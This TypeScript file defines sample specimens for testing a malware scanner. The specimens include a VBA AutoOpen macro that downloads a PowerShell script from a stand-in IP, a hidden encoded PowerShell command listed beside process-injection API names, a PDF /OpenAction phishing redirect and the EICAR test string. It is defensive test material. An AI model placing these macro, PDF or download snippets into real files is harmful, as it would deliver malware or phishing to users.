/**
 * Built-in sample files for trying the scanner without real malware. Payloads are short texts
 * scanned as their UTF-8 bytes; each one is shaped to fire specific in-page rules.
 */
export interface Specimen {
  filename: string;
  labelZh: string;
  labelEn: string;
  tag: 'MALICIOUS' | 'CLEAN';
  payload: string;
}

const EICAR_TEST_STRING = 'X5O!P%@AP[4\\PZX54(P^)7CC)7}$EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*';

export const SPECIMENS: readonly Specimen[] = [
  {
    filename: 'Q4_Bonus_Schedule_2026.pdf.exe',
    labelZh: '双扩展名伪装木马 (.pdf.exe) + 远程内存注入',
    labelEn: 'Double-Extension Office Trap (.pdf.exe) + PE Injection',
    tag: 'MALICIOUS',
    payload:
      'MZ\u0000\u0000\u0000\u0000 kernel32.dll!VirtualAllocEx kernel32.dll!WriteProcessMemory ' +
      'kernel32.dll!CreateRemoteThread cmd /c powershell -w hidden -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoA',
  },
  {
    filename: 'Vendor_Invoice_Remittance.docm',
    labelZh: '恶意 Office 自动运行宏 (AutoOpen + WScript.Shell)',
    labelEn: 'Weaponized Office VBA AutoOpen Macro + WScript.Shell',
    tag: 'MALICIOUS',
    payload:
      'PK word/vbaProject.bin\nSub AutoOpen()\n  Document_Open\nEnd Sub\nSub Document_Open()\n' +
      '  Set sh = CreateObject("WScript.Shell")\n' +
      '  sh.Run "powershell downloadstring(\'http://203.0.113.7/a.ps1\')"\nEnd Sub\n',
  },
  {
    filename: 'Disguised_Contract_HeaderSpoof.pdf',
    labelZh: '文件头魔数欺骗 (后缀为 .pdf，实际为 MZ 可执行程序)',
    labelEn: 'Magic-Byte Mismatch (Named .pdf, Contains MZ Executable)',
    tag: 'MALICIOUS',
    payload: 'MZ\u0000\u0000\u0000\u0000This program cannot be run in DOS mode.\r\n$',
  },
  {
    filename: 'Board_Resolution_Wire_Transfer.pdf',
    labelZh: 'PDF /OpenAction 自动执行脚本 + Punycode 钓鱼跳转',
    labelEn: 'PDF /OpenAction + /JavaScript Phishing Redirect',
    tag: 'MALICIOUS',
    payload:
      '%PDF-1.7\n1 0 obj\n<< /Type /Catalog /OpenAction << /S /JavaScript ' +
      "/JS (app.launchURL('http://xn--bnkofcorvane-9kb.top/login-verify', true);) >> >>\nendobj\n",
  },
  {
    filename: 'eicar_com_verify.com',
    labelZh: '标准 EICAR 杀毒引擎验证特征样本',
    labelEn: 'Standard EICAR Antivirus Verification File',
    tag: 'MALICIOUS',
    payload: EICAR_TEST_STRING,
  },
  {
    filename: 'Annual_Compliance_Policy_2026.pdf',
    labelZh: '正常办公 PDF 合规手册文档 (0/100 安全)',
    labelEn: 'Clean Office PDF Document (0/100)',
    tag: 'CLEAN',
    payload:
      '%PDF-1.7\n1 0 obj\n<< /Type /Catalog /Pages 2 0 R >>\nendobj\n' +
      '% Annual corporate compliance policy manual for staff review. Plain static text only.\n',
  },
];
